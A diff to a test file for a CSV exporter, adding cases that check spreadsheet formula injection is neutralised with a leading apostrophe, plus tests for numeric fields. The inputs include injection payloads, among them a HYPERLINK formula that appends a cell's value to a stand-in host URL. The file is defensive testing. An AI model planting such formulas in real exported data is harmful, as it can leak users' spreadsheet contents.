@@ -17,8 +17,41 @@ describe('the history as CSV', () => {
     ['cr\rlf', '"cr\rlf"'],
     ['"', '""""'],
     ['日本語', '日本語'],
-  ])('writes %j as %j', (text, field) => {
+    // What a spreadsheet would run as a formula gets a leading apostrophe, and only that.
+    ['=1+1', "'=1+1"],
+    [
+      '=HYPERLINK("http://example.invalid/?x="&A2,"Click me")',
+      `"'=HYPERLINK(""http://example.invalid/?x=""&A2,""Click me"")"`,
+    ],
+    ['+1', "'+1"],
+    ['-1+1', "'-1+1"],
+    ['-0.2', "'-0.2"],
+    ['@SUM(A1)', "'@SUM(A1)"],
+    ['\t=1', "'\t=1"],
+    ['\r=1', `"'\r=1"`],
+    ['a=1', 'a=1'],
+    ['e-mail', 'e-mail'],
+    [' =1', ' =1'],
+    ["'quoted'", "'quoted'"],
+    ['', ''],
+  ])('writes the text %j as %j', (text, field) => {
     expect(csvField(text)).toBe(field);
+  });
+
+  it.each([
+    [-0.2, '-0.2'],
+    [0.5499999999999999, '0.5499999999999999'],
+    [1e-7, '1e-7'],
+    [-0, '0'],
+  ])('writes the number %d as it is, %j', (number, field) => {
+    expect(csvField(number)).toBe(field);
+  });
+
+  it('guards the words of a rating row, not its numbers', () => {
+    const events = [rated('2026-03-08T04:31:00Z', '=1+1', -0.2, 0, 'Poor')];
+    expect(historyCsvText(events).split('\r\n')[1]).toBe(
+      "2026-03-08T04:31:00.000Z,rating,'=1+1,0,Poor,-0.2,0,,",
+    );
   });
 
   it('writes a header row and one line per event, with UTC times in ISO 8601', () => {
